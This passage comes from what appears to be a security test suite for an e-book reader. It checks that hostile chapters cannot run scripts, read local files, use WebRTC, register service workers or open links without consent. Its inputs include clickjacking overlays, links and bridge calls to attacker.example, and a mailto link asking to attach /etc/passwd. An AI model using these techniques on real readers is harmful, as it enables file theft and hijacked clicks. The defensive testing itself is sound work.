            { tag: "XSLT in a nested element, XML in a frame", file: "attrs-loose-xml.xhtml", runs: ["xslt"] },
            { tag: "XSLT in a nested element, SVG in a frame", file: "attrs-loose-svg.xhtml", runs: ["xslt"] },
            { tag: "XSLT in a nested element, XML by a refresh", file: "attrs-refresh.xhtml", runs: ["xslt"] },
            { tag: "ISO-2022-JP inherited from a parent", file: "jis-parent.xhtml", word: true, inner: true,
              runs: ["jis-child"] },
            { tag: "ISO-2022-JP inherited, the chapter alone", file: "jis-child.html", runs: ["jis-child"] },
            { tag: "ISO-2022-JP declared by the chapter", file: "jis-self.html", word: true, runs: ["jis-self"] },
            { tag: "Shift_JIS declared by a parent", file: "sjis-parent.xhtml", word: true, inner: true,
              runs: ["plain-child"] },
            { tag: "Shift_JIS declared by the chapter", file: "sjis-self.html", word: true, runs: ["sjis"] },
            { tag: "EUC-JP declared by a parent", file: "eucjp-parent.xhtml", word: true, inner: true,
              runs: ["plain-child"] },
            { tag: "EUC-JP declared by the chapter", file: "eucjp-self.html", word: true, runs: ["eucjp"] },
            { tag: "UTF-16 without a mark declared by a parent", file: "utf16-parent.xhtml", inner: true,
              runs: ["plain-child"] },
            { tag: "UTF-16 without a mark declared by the chapter", file: "utf16-self.xhtml", runs: ["utf16-self"] },
            { tag: "byte order mark against the declaration, XHTML", file: "bom-against-declaration.xhtml",
              word: true, runs: ["bom-x"] },
            { tag: "byte order mark against the declaration, HTML", file: "bom-against-declaration.html",
              word: true, runs: ["bom-h"] },
            { tag: "file: picture", file: "file-picture.xhtml", check: "picture", runs: [] },
            { tag: "file: style sheet", file: "file-style.xhtml", check: "style", runs: [] },
            { tag: "file: frame", file: "file-frame.xhtml", check: "frame", runs: [] },
            { tag: "picture from the web", file: "remote-picture.xhtml", check: "web", runs: [] },
            { tag: "script reading a file and opening an address", file: "leak.xhtml", runs: ["leak"] },
            { tag: "script calling the bridge", file: "bridge.xhtml", runs: ["bridge"] },
        ]
    }

    // The book's scripts that ran: their marks on the reader page, each
    // with what of the reader it reached.
    function ranMarks() {
        return runInPage("(function(){var out={};Array.prototype.forEach.call(document.documentElement.attributes,"
                         + "function(a){var m=/^data-ran-(.*)$/.exec(a.name);if(m&&m[1].indexOf('forced')<0)"
                         + "out[m[1]]=String(document.documentElement.getAttribute('data-reach-'+m[1]))});"
                         + "return out})()")
    }

    function test_a_hostile_chapter(data) {
        OpenedUrls.clear()
        const requestsBefore = web.requestCount
        const logFrom = testTools.logCount()
        const index = spine.indexOf(data.file)
        verify(index >= 0, data.file)
        open(index)

        // The reader's side: the chapter is there and readable, and the
        // reader's own scripts ran in it and reported it to the bridge.
        readerSideWorks(index, data)

        // As if the book's script had got past the policy and the sandbox:
        // run it where a book's script would run, the page's main world. It
        // runs there, but finds nothing of the reader's.
        compare(runInMainWorld(payload("forced-main", forcedMove) + "'ok'"), "ok")
        compare(runInPage("document.documentElement.getAttribute('data-ran-forced-main')"), "1")
        compare(runInPage("document.documentElement.getAttribute('data-reach-forced-main')"),
                layersOut.world ? "bridge,channel,page" : "")
        // As if it had got into the reader's own world of the chapter: it
        // still reads no file and sends the user nowhere without a click.
        runInChapter(index, payload("forced", forcedMove))
        compare(runInPage("document.documentElement.getAttribute('data-ran-forced')"), "1")
        compare(runInPage("String(document.documentElement.getAttribute('data-read-forced'))"), "null",
                "a script in the chapter read the user's file")
        compare(runInChapter(index, "(function(){var i=document.createElement('img');i.id='forcedimg';"
                                    + "i.src=" + JSON.stringify(fileUrl(files.picture)) + ";"
                                    + "document.body.appendChild(i);return 'ok'})()"), "ok")
        wait(300)
        compare(runInChapter(index, "String(document.getElementById('forcedimg').naturalWidth)"), "0")
        compare(OpenedUrls.list, [], "a script in the chapter sent the user somewhere")
        if (data.click)
            clickInChapter(index, data.click)

        // Time for what comes late: handlers of failed pictures, frames.
        wait(1000)
        const ran = ranMarks()
        if (bookScriptsHeld) {
            // The sandbox, or the policy, or both: nothing of the book ran.
            compare(marks(), "", "nothing of the book ran")
        } else {
            // Nothing holds the book's scripts back: each of the row's ran
            // (and those of the chapters loaded beside it)...
            for (const tag of data.runs)
                verify(ran.hasOwnProperty(tag), tag + " did not run; what ran: " + Object.keys(ran).join(" "))
            for (const tag of data.held || [])
                verify(!ran.hasOwnProperty(tag), tag + " ran")
            for (const tag in ran) {
                // ...and found the reader only where it is in their world
                // (the chapter's own functions too, where they came first).
                if (layersOut.world)
                    verify(/^bridge,channel,page(,chapter)?$/.test(ran[tag]), tag + " reached " + ran[tag])
                else
                    compare(ran[tag], "", "what " + tag + " reached")
                compare(testTools.logHas("book reached the bridge: " + tag, logFrom), !!layersOut.world,
                        "the bridge heard " + tag)
            }
            compare(runInPage("Array.prototype.filter.call(document.documentElement.attributes,function(a){"
                              + "return a.name.indexOf('data-read-')===0&&a.name.indexOf('-forced')<0}).length"), 0,
                    "a script of the book read the user's file")
            // The stored position stays where the reader put it.
            if (!layersOut.world)
                verify(controller().scrollPositionY !== movedTo, "a script of the book moved the position")
        }
        compare(OpenedUrls.list, [], "nothing reached the system")
        compare(web.requestCount, requestsBefore, "nothing reached the web")
        // With the policy, no style sheet of the book made a page of its
        // own, in the chapter or in a frame of it.
        if (!layersOut.policy)
            compare(madeByAStyleSheet(index), false, "a style sheet of the book made the page")
        if (data.check === "picture")
            compare(runInChapter(index, "String(document.getElementById('fileimg').naturalWidth)"), "0")
        if (data.check === "style")
            verify(runInChapter(index, "getComputedStyle(document.getElementById('p1')).color") !== "rgb(1, 2, 3)",
                   "the file's style sheet applied")
        if (data.check === "frame") {
            const shown = runInChapter(index, "(function(){var f=document.getElementById('fileframe');try{"
                                              + "var d=f.contentDocument;return d&&d.body?d.body.textContent:''}"
                                              + "catch(e){return 'blocked'}})()")
            verify(String(shown).indexOf("SECRET") === -1, "the file shows in the frame: " + shown)
        }
    }

    // Whether the page shown, or that of the chapter's frame, is one that
    // the book's XSLT style sheet made.
    function madeByAStyleSheet(index) {
        return runInChapter(index, "(function(){if(document.getElementById('made'))return true;"
                                   + "var f=document.getElementById('inner');try{return !!(f&&f.contentDocument"
                                   + "&&f.contentDocument.getElementById('made'))}catch(e){return false}})()")
    }

    // The chapter is there and readable, and the reader's own scripts ran in
    // it and reported it to the bridge.
    function readerSideWorks(index, data) {
        compare(runInChapter(index, "var p=document.getElementById('p1');p?p.textContent:'(no text)'"), "Chapter text")
        compare(runInChapter(index, "String(typeof Paperloom==='object'&&!!Paperloom.CFI&&!!Paperloom.RangeOffsetUtils"
                                    + "&&!!window.qtBridge)"), "true")
        verify(controller().loadedChaptersMetaInfo.some(e => e.index === index && e.ready), "chapter reported loaded")
        compare(runInChapter(index, "var t=document.body.textContent.indexOf('Chapter text');"
                                    + "Paperloom.RangeOffsetUtils.createRangeByOffsets(t, t + 7).toString()"), "Chapter")
        if (data.word)
            compare(runInChapter(index, "document.getElementById('p2').textContent"), word)
        // An entity the chapter declares still reads as its value (where no
        // style sheet of the book replaced the chapter).
        if (data.entity !== undefined && !layersOut.policy)
            compare(runInChapter(index, "document.getElementById('p3').textContent"), data.entity)
        if (data.inner)
            tryVerify(() => runInChapter(index, "(function(){var f=document.getElementById('inner');try{"
                                                + "var p=f.contentDocument.getElementById('p1');"
                                                + "return p?p.textContent:''}catch(e){return 'blocked'}})()")
                            === "Chapter text", 10000, "the framed chapter is readable")
    }

    // ---- The engine's own switches ---------------------------------------------

    // WebRTC sends nothing: no STUN or TURN packet reaches a server on the
    // loopback, whether the book's chapter or a script in the page's own
    // world asks for it.
    function test_b_webrtc_sends_nothing() {
        const index = spine.indexOf("webrtc.xhtml")
        open(index)
        readerSideWorks(index, {})
        const before = testTools.webRtcHits()
        compare(runInMainWorld(rtcPayload("main") + "'ok'"), "ok")
        compare(runInPage("document.documentElement.getAttribute('data-rtc-main')"), "1", "WebRTC there to ask")
        runInChapter(index, rtcPayload("reader"))
        wait(3000)
        if (layersOut.switches) {
            // Without the engine's switch the same asking reaches the server.
            verify(testTools.webRtcHits() > before, "the loopback server heard nothing without the switch")
            return
        }
        compare(testTools.webRtcHits(), before, "WebRTC reached the loopback server")
        if (bookScriptsHeld)
            compare(runInPage("String(document.documentElement.getAttribute('data-rtc-book'))"), "null")
    }

    // No page of the book registers a service worker, and the next opening
    // of the book shows the reader page itself.
    function test_b_no_service_worker() {
        const index = spine.indexOf("worker.xhtml")
        open(index)
        readerSideWorks(index, {})
        compare(runInMainWorld(workerPayload("main", "/" + view.localId + "/OEBPS/sw.js") + "'ok'"), "ok")
        tryVerify(() => runInPage("document.documentElement.getAttribute('data-worker-main')") !== null, 5000)
        const answer = runInPage("document.documentElement.getAttribute('data-worker-main')")
        if (layersOut.switches) {
            compare(answer, "registered", "the page could not register a worker even with the scheme's flag")
            return
        }
        verify(answer !== "registered", "a worker registered: " + answer)
        wait(500)
        if (bookScriptsHeld)
            compare(runInPage("String(document.documentElement.getAttribute('data-worker-book'))"), "null")
        // Opened again: the reader's own page, its scripts and its bridge.
        open(index)
        readerSideWorks(index, {})
        compare(runInPage("!!document.getElementById('content')&&!document.getElementById('fake')"), true)
    }
    // ---- The reader's own links still work --------------------------------------

    // The view itself grants book content no file access, whatever the
    // request guard refuses besides.
    function test_c_view_grants_no_file_access() {
        open(0)
        const settings = child("webView").settings
        compare(settings.localContentCanAccessFileUrls, false)
        compare(settings.localContentCanAccessRemoteUrls, false)
    }

    function test_b_clicked_links_leave_for_the_web() {
        OpenedUrls.clear()
        const index = spine.indexOf("links.xhtml")
        open(index)
        // A page's own click, with nobody at the mouse, opens nothing.
        runInChapter(index, "document.getElementById('web').click(); 'ok'")
        wait(300)
        compare(OpenedUrls.list, [])
        // A person's click does, once the reader says so; a
        // protocol-relative link goes as https.
        clickAndAsk(index, "web", "https://example.org/ok", "example.org")
        agree(false)
        tryCompare(OpenedUrls, "list", ["https://example.org/ok"], 5000)
        clickAndAsk(index, "rel", "https://example.org/relative", "example.org")
        agree(false)
        tryCompare(OpenedUrls, "list", ["https://example.org/ok", "https://example.org/relative"], 5000)
        // A click lets out only the link it was on: after a click on the
        // text, neither the page's own click on a link nor a call of the
        // bridge opens anything, nor asks.
        clickInChapter(index, "p1")
        runInChapter(index, "document.getElementById('web').click(); 'ok'")
        wait(300)
        clickInChapter(index, "p1")
        runInChapter(index, "qtBridge.didClickLink({url:'https://example.org/ok',external:true}); 'ok'")
        wait(300)
        verify(!consent().visible, "asked about a link nobody clicked")
        compare(OpenedUrls.list, ["https://example.org/ok", "https://example.org/relative"])
        // A click on the link, and a call of the bridge for another address:
        // the reader is asked about the link's.
        const before = OpenedUrls.count
        clickInChapter(index, "web")
        runInChapter(index, "qtBridge.didClickLink({url:'https://attacker.example/x',external:true}); 'ok'")
        askedAfter(before, "https://example.org/ok", "example.org")
        agree(false)
        tryCompare(OpenedUrls, "list", ["https://example.org/ok", "https://example.org/relative",
                                        "https://example.org/ok"], 5000)
        wait(300)
        compare(OpenedUrls.list.length, 3)
        verify(!consent().visible, "asked about the bridge's address")
    }

    // A link laid over the page, transparent: a click on the text under it
    // opens nothing, and nor does a link hidden in other ways. The same link
    // plainly shown does open.
    function test_b_covering_links_open_nothing_data() {
        return [
            { tag: "transparent, over the page", style: "opacity: 0", opens: false },
            { tag: "text of no colour, over the page", style: "color: transparent", opens: false },
            { tag: "transparent by its parent", style: "", parent: "opacity: 0.1", opens: false },
            { tag: "shown, but over the page", style: "color: black; background: white", opens: false },
            { tag: "shown, a small link", opens: true,
              style: "color: black; background: white; left: 400px; top: 300px; width: 200px; height: 40px" },
        ]
    }
    function test_b_covering_links_open_nothing(data) {
        OpenedUrls.clear()
        const index = spine.indexOf("cover-link.xhtml")
        open(index)
        readerSideWorks(index, {})
        runInChapter(index, "var a=document.getElementById('cover');a.style.cssText+=';'+" + JSON.stringify(data.style)
                            + ";if(" + JSON.stringify(data.parent || "") + "){var s=document.createElement('span');"
                            + "s.style.cssText=" + JSON.stringify(data.parent || "") + ";a.parentNode.insertBefore(s,a);"
                            + "s.appendChild(a)} 'ok'")
        if (data.opens) {
            // A person clicks on the small link.
            const at = runInPage("(function(){var f=document.getElementById('chapter-frame-" + index + "');"
                                 + "var a=f.getBoundingClientRect(),b=f.contentDocument.getElementById('cover')"
                                 + ".getBoundingClientRect();return [a.left+b.left+b.width/2,a.top+b.top+b.height/2]})()")
            mouseClick(child("webView"), at[0], at[1])
            askedAfter(0, "https://attacker.example/cover", "attacker.example")
            agree(false)
            tryCompare(OpenedUrls, "list", ["https://attacker.example/cover"], 5000)
        } else {
            // A person clicks on the text: the link over it is what is under
            // the pointer, and the page reports a click on it.
            const logFrom = testTools.logCount()
            clickInChapter(index, "p1")
            tryVerify(() => testTools.logHas("not the plainly shown link pressed; refused", logFrom), 5000,
                      "the click reached the covering link")
            wait(300)
            compare(OpenedUrls.list, [], "the covering link opened")
            verify(!findChild(view, "linkConsent").visible, "asked about the covering link")
        }
    }

    // Links that one style hides, each a fifth of the view, side by side
    // over the chapter, so that a click anywhere lands on one. The check of
    // how the pressed link is drawn takes each of them for plainly shown:
    // none opens without the reader's yes, in a question that names its
    // address; Cancel opens nothing, and Open opens it once.
    function test_b_hidden_links_ask_first_data() {
        return [
            { tag: "under an overlay that carries the text", style: "color: black", overlay: true },
            { tag: "text filled with transparency", style: "color: black; -webkit-text-fill-color: transparent" },
            { tag: "a filter of no opacity", style: "color: black; filter: opacity(0)" },
            { tag: "white text on the white page", style: "color: white; background: transparent" },
            { tag: "a mask of transparency",
              style: "color: black; -webkit-mask-image: linear-gradient(transparent, transparent)" },
        ]
    }
    function test_b_hidden_links_ask_first(data) {
        OpenedUrls.clear()
        const index = spine.indexOf("hidden-links.xhtml")
        open(index)
        readerSideWorks(index, {})
        compare(runInChapter(index, "(function(){var W=top.innerWidth,H=top.innerHeight;"
                                    + "var r=window.frameElement.getBoundingClientRect();"
                                    + "var box=function(e,l,w){e.style.cssText='position:fixed;display:block;margin:0;"
                                    + "padding:0;font-size:20px;left:'+(l-r.left)+'px;top:'+(-r.top)+'px;width:'+w+'px;"
                                    + "height:'+H+'px'};"
                                    + "for(var i=0;i<5;++i){var a=document.createElement('a');a.id='hidden'+i;"
                                    + "a.href='https://hidden.example/'+i;a.textContent='Chapter text';"
                                    + "box(a,i*W/5,W/5);a.style.cssText+=';z-index:10;'+" + JSON.stringify(data.style)
                                    + ";document.body.appendChild(a)}"
                                    + "if(" + !!data.overlay + "){var o=document.createElement('div');box(o,0,W);"
                                    + "o.style.cssText+=';z-index:20;pointer-events:none;background:white;color:black';"
                                    + "o.textContent='Chapter text, as the reader sees it';document.body.appendChild(o)}"
                                    + "return 'ok'})()"), "ok")
        // The link under the chapter's text, where the click goes.
        const address = runInChapter(index, "(function(){var b=document.getElementById('p1').getBoundingClientRect();"
                                            + "var e=document.elementFromPoint(b.left+Math.min(b.width/2,10),"
                                            + "b.top+b.height/2);return e&&e.closest('a')?e.closest('a').href:''})()")
        verify(/^https:\/\/hidden\.example\/[0-4]$/.test(address), "no hidden link over the text: " + address)

        clickAndAsk(index, "p1", address, "hidden.example")
        decline()
        wait(300)
        compare(OpenedUrls.list, [], "Cancel opened the address")

        clickAndAsk(index, "p1", address, "hidden.example")
        agree(false)
        tryCompare(OpenedUrls, "list", [address], 5000)
        wait(300)
        compare(OpenedUrls.list, [address], "Open opened the address once")
    }

    // The question's keyboard starts on Cancel, and Escape, like Return on
    // Cancel, opens nothing.
    function test_b_link_question_keyboard_data() {
        return [
            { tag: "Escape", key: Qt.Key_Escape },
            { tag: "Return", key: Qt.Key_Return },
        ]
    }
    function test_b_link_question_keyboard(data) {
        OpenedUrls.clear()
        const index = spine.indexOf("links.xhtml")
        open(index)
        clickAndAsk(index, "web", "https://example.org/ok", "example.org")
        tryVerify(() => child("linkConsentCancel").activeFocus, 5000, "the keyboard starts on Cancel")
        verify(!child("linkConsentOpen").activeFocus)
        // Open would take a key by now: what the key does is Cancel's.
        tryVerify(() => child("linkConsentOpen").enabled, 5000)
        keyClick(data.key)
        tryVerify(() => !consent().visible, 5000, "the key closed the question")
        wait(300)
        compare(OpenedUrls.list, [], "the key opened the address")
        // The reader's keys reach the book again.
        tryVerify(() => view.activeFocus, 5000, "the keyboard went back to the book")
    }

    // An email address or a telephone number the book links to goes to the
    // system only once the reader agrees, like a web address, in a chapter
    // sandboxed or not (the engine lets a sandboxed frame follow no such
    // link: the reader's own handling of the click asks). It has no host to
    // allow for the session. A click the page makes itself asks nothing.
    function test_b_mail_link_asks_first_data() {
        return [
            { tag: "mail", id: "mail", address: "mailto:someone@example.org", host: "someone@example.org" },
            { tag: "telephone", id: "phone", address: "tel:+1-555-0100", host: "+1-555-0100" },
        ]
    }
    function test_b_mail_link_asks_first(data) {
        OpenedUrls.clear()
        const index = spine.indexOf("links.xhtml")
        open(index)
        compare(runInChapter(index, "document.getElementById('" + data.id + "').click(); 'ok'"), "ok")
        wait(500)
        verify(!consent().visible, "asked about a click no person made")
        compare(OpenedUrls.list, [], "a click no person made opened the address")

        clickAndAsk(index, data.id, data.address, data.host)
        verify(!child("linkConsentAllowHost").visible, "an address without a host offered for the session")
        decline()
        wait(300)
        compare(OpenedUrls.list, [], "Cancel opened the address")

        clickAndAsk(index, data.id, data.address, data.host)
        agree(false)
        tryCompare(OpenedUrls, "list", [data.address], 5000)
        wait(300)
        compare(OpenedUrls.list, [data.address], "Open opened the address once")
    }

    // A host the reader allowed for the session opens without asking, on a
    // person's click on its link; another host is still asked about, and
    // the book's links inside it go where they point without a question.
    function test_c_host_allowed_for_the_session() {
        OpenedUrls.clear()
        const index = spine.indexOf("links.xhtml")
        open(index)
        clickAndAsk(index, "session1", "https://session.example/one", "session.example")
        compare(child("linkConsentAllowHost").text, "Allow this host in this book for this session")
        agree(true)
        tryCompare(OpenedUrls, "list", ["https://session.example/one"], 5000)

        clickInChapter(index, "session2")
        tryCompare(OpenedUrls, "list", ["https://session.example/one", "https://session.example/two"], 5000)
        verify(!consent().visible, "asked about a host allowed for the session")

        clickAndAsk(index, "elsewhere", "https://elsewhere.example/x", "elsewhere.example")
        decline()
        wait(300)
        compare(OpenedUrls.list, ["https://session.example/one", "https://session.example/two"])

        // Allowed, the host still needs a person's click on its link.
        runInChapter(index, "document.getElementById('session2').click(); 'ok'")
        wait(300)
        compare(OpenedUrls.list.length, 2, "the page's own click opened an allowed host")

        // What was allowed is the host over https on its own port: the same
        // host over http, or on another port, is asked about.
        clickAndAsk(index, "sessionhttp", "http://session.example/three", "session.example")
        decline()
        clickAndAsk(index, "sessionport", "https://session.example:8443/four", "session.example:8443")
        decline()
        wait(300)
        compare(OpenedUrls.list.length, 2)

        clickInChapter(index, "inbook")
        tryCompare(controller().readingPosition, "chapterIndex", spine.indexOf("hidden-links.xhtml"), 20000)
        verify(!consent().visible, "asked about a link in the book")
        compare(OpenedUrls.list.length, 2)

        // In another book the host is asked about again.
        view.destroy()
        open(index)
        clickAndAsk(index, "session2", "https://session.example/two", "session.example")
        decline()
        wait(300)
        compare(OpenedUrls.list.length, 2, "an allowance of another book opened the address")
    }

    // An email asking the mail program to attach a file of this computer is
    // not opened: the question says so and offers no Open, and the gate
    // refuses it even when told yes.
    function test_c_mail_asking_to_attach() {
        OpenedUrls.clear()
        const index = spine.indexOf("links.xhtml")
        open(index)
        clickAndAsk(index, "attach", "mailto:someone@example.org?subject=Hi&attach=/etc/passwd", "someone@example.org")
        verify(child("linkConsentRefusal").visible, "the question does not say it is not opened")
        verify(!child("linkConsentOpen").visible, "Open is offered")
        verify(!consent().gate.openConsented(false), "the gate opened it")
        keyClick(Qt.Key_Escape)
        tryVerify(() => !consent().visible, 5000, "the question went")
        wait(300)
        compare(OpenedUrls.list, [], "the address went out")
    }
}
